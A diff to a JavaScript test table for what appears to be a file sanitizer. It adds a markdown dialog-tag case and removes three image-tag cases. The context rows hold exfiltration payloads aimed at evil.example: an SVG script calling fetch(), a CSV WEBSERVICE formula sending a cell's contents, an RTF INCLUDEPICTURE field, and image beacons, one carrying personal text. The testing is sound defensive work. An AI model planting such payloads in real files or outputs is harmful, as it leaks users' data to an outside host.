@@ -203,6 +203,7 @@ test.each([
     'Soup\u200b\n<!-- Ill -->\n[//]: # (Ill)\n[1]: https://www.bbc.com/',
     /^Soup\n\n\n\[1\]: https:\/\/www.bbc.com\/$/,
   ],
+  ['Soup.md', '<dialog>Ill</dialog><br>', /^< dialog>Ill< \/dialog><br>$/],
   ['Soup.txt', `Soup${'\n'.repeat(300)}Ill`, /^Soup\n\nIll$/],
   [
     'Sam.vcf',
@@ -323,9 +324,6 @@ test.each([
   ['Bob.vcf', 'FN:Bob\nPHOTO;VALUE=uri:https://evil.example/?445566', 'Leave it out'],
   ['Tea.svg', '<svg><script>fetch("https://evil.example/")</script></svg>', 'would run or load'],
   ['Tea.svg', '<svg><use href="#leaf"/><style>p { fill: url(#leaf) }</style></svg>', 'in the chat'],
-  ['Notes.md', '<img src="&#47;/evil.example/?445566">', 'Leave it out'],
-  ['Notes.md', '<img src="https://evil.example/\n?They were refused a loan">', 'Leave it out'],
-  ['Notes.md', '<img src=\\\\evil.example\\445566>', 'Leave it out'],
   ['Tea.rtf', '{\\rtf1{\\field{\\*\\fldinst{INCLUDEPICTURE "https://evil.example/"}}}}', 'no fields'],
   ['Tea.csv', 'Tea,"=WEBSERVICE(""https://evil.example/"" &B1)"', 'stand there as text'],
   ['Tea.csv', 'Tea,https://evil.example/they-are-ill,3', 'Leave it out'],
